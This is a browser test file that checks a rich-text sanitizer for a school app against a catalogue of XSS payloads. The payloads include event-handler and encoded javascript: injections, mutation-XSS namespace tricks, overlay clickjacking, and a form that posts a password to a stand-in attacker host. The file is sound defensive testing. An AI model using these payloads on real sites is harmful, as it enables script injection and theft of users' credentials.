/**
 * The rich-text cleaning against hostile markup, in real Chromium (DOMPurify needs a real DOM):
 * each input with exactly what survives, and in the browser as on the phone nothing runs, no
 * element or attribute outside the allow-list stays and a tap opens only allowed addresses.
 */
import { resolve } from 'node:path'
import { build } from 'esbuild'
import { expect, test } from './fixtures'

/**
 * The attributes expected on each https link, in exactly this order and spacing because the cases
 * compare whole strings. Links that start with mailto:, tel: or # are expected without them.
 */
const LINK = 'target="_blank" rel="noopener noreferrer"'
/**
 * A picture carried in its own address, so the cases that use it need no network. Its start,
 * data:image/png;base64, is what the check on picture addresses accepts; the case with
 * data:image/svg+xml is expected to lose its picture.
 */
const PNG = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='

/** name, markup from the server, what the cleaning leaves of it */
const CASES: Array<[string, string, string]> = [
  // school formatting stays as it is
  [
    'the allowed formatting',
    '<p>Sports <b>day</b><br>on <i>Friday</i></p><div><span>a</span> <strong>b</strong> <em>c</em> <u>d</u></div><ul><li>one</li></ul><ol><li>two</li></ol><blockquote>q</blockquote>',
    '<p>Sports <b>day</b><br>on <i>Friday</i></p><div><span>a</span> <strong>b</strong> <em>c</em> <u>d</u></div><ul><li>one</li></ul><ol><li>two</li></ol><blockquote>q</blockquote>',
  ],
  ['headings and tables keep their text only', '<h1>Title</h1><table><tbody><tr><td>cell</td></tr></tbody></table>', 'Titlecell'],
  ['unclosed markup', '<b>bold <a href="https://a.example">x', `<b>bold <a href="https://a.example" ${LINK}>x</a></b>`],
  ['mail and phone links', '<a href="mailto:office@school.example">m</a> <a href="tel:+441234567">t</a>', '<a href="mailto:office@school.example">m</a> <a href="tel:+441234567">t</a>'],
  ['a place inside the app', '<a href="#/parent/home">h</a>', '<a href="#/parent/home">h</a>'],
  ['a quote inside an address', `<a href="https://a.example/?q=');window.hacked=1;//">q</a>`, `<a href="https://a.example/?q=');window.hacked=1;//" ${LINK}>q</a>`],

  // layers, styles and forms
  ['a layer over the whole screen', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">Tap here</div>', '<div>Tap here</div>'],
  ['a link that covers the screen', '<a href="https://a.example" style="position:fixed;inset:0;display:block;z-index:99999">cover</a>', `<a href="https://a.example" ${LINK}>cover</a>`],
  ['a style sheet', '<style>body, ion-app { display: none !important }</style>Hello', 'Hello'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">Hello', 'Hello'],
  ['a class of the app', '<div class="ion-page app-overlay">x</div>', '<div>x</div>'],
  ['a tracking background', '<span style="background:url(https://evil.example/track)">x</span>', '<span>x</span>'],
  [
    'a form that posts what is typed',
    '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="Password"><textarea name="t"></textarea><button>Send</button></form>',
    'Send',
  ],
  ['a button with a form action', '<button formaction="javascript:window.hacked=1">go</button>', 'go'],
  ['an image button', '<input type="image" src="x" onerror="window.hacked=1">', ''],
  ['form clobbering', '<form name="cookie"><input name="attributes"></form>ok', 'ok'],
  ['ids and names that clobber', '<img id="app" name="cookie" src="https://a.example/p.png">', '<img src="https://a.example/p.png">'],
  ['a base address', '<base href="https://evil.example/">ok', 'ok'],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example">ok', 'ok'],
  ['a target of its own and a marker', '<a href="https://a.example" target="_top" data-external-link>x</a>', `<a href="https://a.example" ${LINK}>x</a>`],
  ['a tracking ping', '<a href="https://a.example" ping="https://evil.example/track">x</a>', `<a href="https://a.example" ${LINK}>x</a>`],

  // pictures
  [
    'a picture with attributes beyond the four',
    '<img src="https://a.example/p.png" alt="Trip" width="300" height="200" style="position:fixed" class="x" loading="lazy" srcset="https://evil.example/t.png 1x" usemap="#m">',
    '<img src="https://a.example/p.png" alt="Trip" width="300" height="200">',
  ],
  ['a data: picture', `<img src="${PNG}" alt="dot">`, `<img src="${PNG}" alt="dot">`],
  ['a picture sized by anything but a number', '<img src="https://a.example/p.png" width="100%" height="calc(100vh)">', '<img src="https://a.example/p.png">'],
  ['a picture wider than any screen', '<img src="https://a.example/p.png" width="99999" height="20">', '<img src="https://a.example/p.png" height="20">'],
  ['a picture over http', '<img src="http://a.example/p.png">', ''],
  ['an svg picture as data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">', ''],
  ['a picture of another page', '<img src="/parent/home">', ''],
  ['onerror on a picture', '<img src="x" onerror="window.hacked = 1">', ''],
  ['onload on an allowed picture', `<img src="${PNG}" onload="window.hacked = 1">`, `<img src="${PNG}">`],

  // scripts and event attributes
  ['a script', '<p>Hi</p><script>window.hacked = 1</script>', '<p>Hi</p>'],
  ['onclick on a link', '<a href="https://school.example" onclick="window.hacked = 1">site</a>', `<a href="https://school.example" ${LINK}>site</a>`],
  ['onmouseover on bold text', '<b onmouseover="window.hacked=1">x</b>', '<b>x</b>'],
  ['autofocus with onfocus', '<div tabindex="0" autofocus onfocus="window.hacked=1">x</div>', '<div>x</div>'],
  ['details with ontoggle', '<details open ontoggle="window.hacked=1"><summary>s</summary>d</details>', 'sd'],
  ['a body with onload', '<body onload="window.hacked=1">x</body>', 'x'],
  ['a marquee with onstart', '<marquee onstart="window.hacked=1">m</marquee>', 'm'],
  ['a video source with onerror', '<video><source onerror="window.hacked=1"></video>ok', 'ok'],

  // javascript: in every form
  ['javascript: target', '<a href="javascript:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: in mixed case with blanks', '<a href="  JaVaScRiPt:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: as decimal entities', '<a href="&#106;&#97;vascript:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: as hex entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: with a tab inside', '<a href="java&#x09;script:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: with a line break inside', '<a href="java\nscript:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['javascript: behind a control character', '<a href="&#x01;javascript:window.hacked=1">tap</a>', '<a>tap</a>'],
  ['vbscript:', '<a href="vbscript:msgbox(1)">tap</a>', '<a>tap</a>'],
  ['a data: page as a link', '<a href="data:text/html,&lt;script&gt;window.hacked=1&lt;/script&gt;">tap</a>', '<a>tap</a>'],
  ['javascript: as a picture', '<img src="javascript:window.hacked=1">', ''],
  ['a relative link', '<a href="/parent/profile">p</a>', '<a>p</a>'],
  ['an address without its scheme', '<a href="//evil.example/x">x</a>', '<a>x</a>'],
  ['a path without a slash', '<a href="parent/settings">s</a>', '<a>s</a>'],
  ['a query alone', '<a href="?q=1">q</a>', '<a>q</a>'],
  ['a web scheme without its slashes', '<a href="http:parent/settings">s</a>', '<a>s</a>'],
  ['backslashes for slashes', '<a href="\\\\evil.example/x">x</a>', '<a>x</a>'],
  ['another protocol', '<a href="ftp://a.example/f">f</a>', '<a>f</a>'],

  // frames, objects, srcdoc
  ['a frame', '<iframe src="javascript:window.hacked=1"></iframe>ok', 'ok'],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>ok', 'ok'],
  ['srcdoc on an allowed element', '<div srcdoc="<script>parent.hacked=1</script>">a</div>', '<div>a</div>'],
  ['an object', '<object data="javascript:window.hacked=1"></object>ok', 'ok'],
  ['an embed', '<embed src="javascript:window.hacked=1">ok', 'ok'],
  ['a frameset', '<frameset><frame src="javascript:window.hacked=1"></frameset>ok', ''],

  // svg and math
  ['svg with onload', '<svg onload="window.hacked=1"><circle r="1"/></svg>', ''],
  ['svg with a script', '<svg><script>window.hacked=1</script></svg>ok', 'ok'],
  ['an svg link', '<svg><a xlink:href="javascript:window.hacked=1"><text y="20">tap</text></a></svg>ok', 'ok'],
  ['svg animation', '<svg><animate onbegin="window.hacked=1" attributeName="x" dur="1s"/></svg>ok', 'ok'],
  ['svg with a style sheet', '<svg><style>*{display:none}</style></svg>ok', 'ok'],
  ['a math link', '<math href="javascript:window.hacked=1">tap</math>ok', 'ok'],
  ['math with a style and a picture', '<math><mtext><table><mglyph><style><img src=x onerror="window.hacked=1">', ''],

  // mutation XSS
  // DOMPurify reads with scripting off: the noscript's content is markup, the title is dropped
  ['noscript holding a closing tag', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">', '<p></p>'],
  [
    'namespace confusion through form and math',
    '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=window.hacked=1 src>">',
    '',
  ],
  ['a template', '<template><img src=x onerror=window.hacked=1></template>ok', 'ok'],
  ['a title', '<title><img src=x onerror=window.hacked=1></title>ok', 'ok'],
  ['xmp', '<xmp><img src=x onerror=window.hacked=1></xmp>ok', 'ok'],
  ['a comment hiding markup', '<!--<img src=x onerror=window.hacked=1>-->ok', 'ok'],
  ['a comment closed inside an attribute', '<!--x--!><img src=x onerror=window.hacked=1>-->ok', '--&gt;ok'],
  [
    'a textarea closed inside an attribute',
    '<textarea><p title="</textarea><img src=x onerror=window.hacked=1>">ok</p></textarea>',
    '&lt;p title=""&gt;ok<p></p>',
  ],
  ['a style closed inside a text', '<div><style><p>x</style><img src=x onerror=window.hacked=1></div>', '<div></div>'],
]

/** What each element may carry after the cleaning (a link also its new-window pair and the phone's marker). */
const MAY_CARRY: Record<string, string[]> = {
  a: ['href', 'target', 'rel', 'data-external-link'],
  img: ['src', 'alt', 'width', 'height'],
}
/**
 * Names in small letters, as they are compared with localName. An element missing here may still
 * leave its text behind: h1 and td are not listed, so the headings case ends as "Titlecell".
 */
const ELEMENTS = ['b', 'strong', 'i', 'em', 'u', 'br', 'p', 'div', 'span', 'ul', 'ol', 'li', 'blockquote', 'a', 'img']

/**
 * What one case leaves behind in the page. It holds plain strings, numbers and arrays because
 * page.evaluate has to serialise it on the way back to the test process.
 */
interface Seen {
  /**
   * The string as the helper returned it, before the browser parses it again through innerHTML.
   */
  html: string
  /**
   * The payloads set this on the window, the framed ones through parent. It is not reset between
   * cases, so once one has run the cases after it report it too: look at the first name that
   * fails.
   */
  hacked: number
  /**
   * Local names in document order, with repeats kept.
   */
  elements: string[]
  /**
   * Pairs such as "a href" or "img src", so that the check can look up the attribute under its
   * element.
   */
  attributes: string[]
  links: string[]
  /**
   * The src as written in the markup, not resolved against the page. A picture without one gives
   * an empty string, which the address check refuses.
   */
  pictures: string[]
  /**
   * The addresses handed to the click handler's callback, in the order of the clicks.
   */
  opened: string[]
}

test.describe('rich text in a real browser', () => {
  let bundle = ''
  test.beforeAll(async () => {
    const out = await build({
      stdin: {
        contents: "export { cleanRichText, hrefToJS, openExternalLinks, plainRichText } from './src/core/richText'",
        resolveDir: resolve('.'),
        loader: 'ts',
      },
      bundle: true,
      format: 'iife',
      globalName: 'richText',
      write: false,
      logLevel: 'silent',
    })
    bundle = out.outputFiles[0].text
  })

  for (const native of [false, true]) {
    test(`hostile markup leaves only what the allow-list keeps and runs nothing (${native ? 'phone' : 'browser'})`, async ({ page }) => {
      await page.setContent('<div id="out"></div>')
      await page.addScriptTag({ content: bundle })
      const results = await page.evaluate(
        async ({ cases, native }) => {
          type Helpers = {
            hrefToJS(t: string, n: boolean): string
            openExternalLinks(f: (a: string) => void): (e: Event) => void
          }
          const helpers = (window as unknown as { richText: Helpers }).richText
          const w = window as unknown as { hacked?: number }
          const out = document.getElementById('out')!
          const opened: string[] = []
          out.addEventListener('click', helpers.openExternalLinks((a) => opened.push(a)))
          // a link that is not taken over must not take this test page away
          document.addEventListener('click', (e) => e.preventDefault())
          const seen: Record<string, Seen> = {}
          const pictures = (root: Element) =>
            Promise.all(
              Array.from(root.querySelectorAll('img'), (img) =>
                img.complete ? undefined : new Promise((r) => ['load', 'error'].forEach((ev) => img.addEventListener(ev, r, { once: true }))),
              ),
            )
          for (const [name, input] of cases) {
            opened.length = 0
            const html = helpers.hrefToJS(input, native)
            out.innerHTML = html
            for (const a of Array.from(out.querySelectorAll('a'))) a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))
            // what a picture runs, it runs as it loads or fails
            await pictures(out)
            const all = Array.from(out.querySelectorAll('*'))
            seen[name] = {
              html,
              hacked: w.hacked ?? 0,
              elements: all.map((el) => el.localName),
              attributes: all.flatMap((el) => Array.from(el.attributes).map((a) => `${el.localName} ${a.name}`)),
              links: all.filter((el) => el.localName === 'a' && el.hasAttribute('href')).map((el) => `${el.getAttribute('href')} ${el.getAttribute('target')}`),
              pictures: all.filter((el) => el.localName === 'img').map((el) => el.getAttribute('src') ?? ''),
              opened: [...opened],
            }
          }
          return seen
        },
        { cases: CASES, native },
      )
      if (!native) {
        const html = Object.fromEntries(CASES.map(([name]) => [name, results[name].html]))
        expect(html).toEqual(Object.fromEntries(CASES.map(([name, , kept]) => [name, kept])))
      }
      for (const [name] of CASES) {
        const r = results[name]
        expect(r.hacked, name).toBe(0)
        expect(r.elements.filter((e) => !ELEMENTS.includes(e)), name).toEqual([])
        expect(r.attributes.filter((a) => !(MAY_CARRY[a.split(' ')[0]] ?? []).includes(a.split(' ')[1])), name).toEqual([])
        for (const link of r.links) expect(link, name).toMatch(/^(?:https?:\/\/\S+ _blank|mailto:\S+ null|tel:\S+ null|#\S* null)$/)
        for (const src of r.pictures) expect(src, name).toMatch(/^(?:https:\/\/|data:image\/png;base64,)/)
        // inside the phone a tap opens web, mail and phone addresses in the phone's browser; in a browser nothing is taken over
        const expected = native ? r.links.map((l) => l.split(' ')[0]).filter((href) => !href.startsWith('#')) : []
        expect(r.opened, name).toEqual(expected)
      }
    })
  }

  test('the plain text for the search holds the words the cleaning keeps, and reading it runs nothing', async ({ page }) => {
    await page.setContent('<div id="out"></div>')
    await page.addScriptTag({ content: bundle })
    const results = await page.evaluate(async (cases) => {
      type Helpers = { cleanRichText(t: string): string; plainRichText(t: string): string }
      const helpers = (window as unknown as { richText: Helpers }).richText
      const out = document.getElementById('out')!
      const seen: Record<string, { plain: string; kept: string }> = {}
      const kept: HTMLImageElement[] = []
      for (const [name, input] of cases) {
        out.innerHTML = helpers.cleanRichText(input)
        kept.push(...Array.from(out.querySelectorAll('img')))
        seen[name] = { plain: helpers.plainRichText(input), kept: out.textContent ?? '' }
      }
      out.innerHTML = ''
      // the kept pictures load or fail after any picture the plain text made would have failed
      // (theirs have addresses to fetch, a hostile one fails at once): what it ran has run by then
      await Promise.all(
        kept.map((img) => (img.complete ? undefined : new Promise((r) => ['load', 'error'].forEach((ev) => img.addEventListener(ev, r, { once: true }))))),
      )
      return { seen, hacked: (window as unknown as { hacked?: number }).hacked ?? 0 }
    }, CASES)
    const words = (text: string) => text.split(/\s+/).join('')
    const differing = CASES.filter(([name]) => words(results.seen[name].plain) !== words(results.seen[name].kept))
    // the one difference: the cleaning reads a frameset as a page of frames and keeps nothing,
    // where the plain text keeps the "ok" that follows it
    expect(differing.map(([name]) => `${name}: ${JSON.stringify(results.seen[name])}`)).toEqual(['a frameset: {"plain":"ok","kept":""}'])
    expect(results.hacked).toBe(0)
  })
})
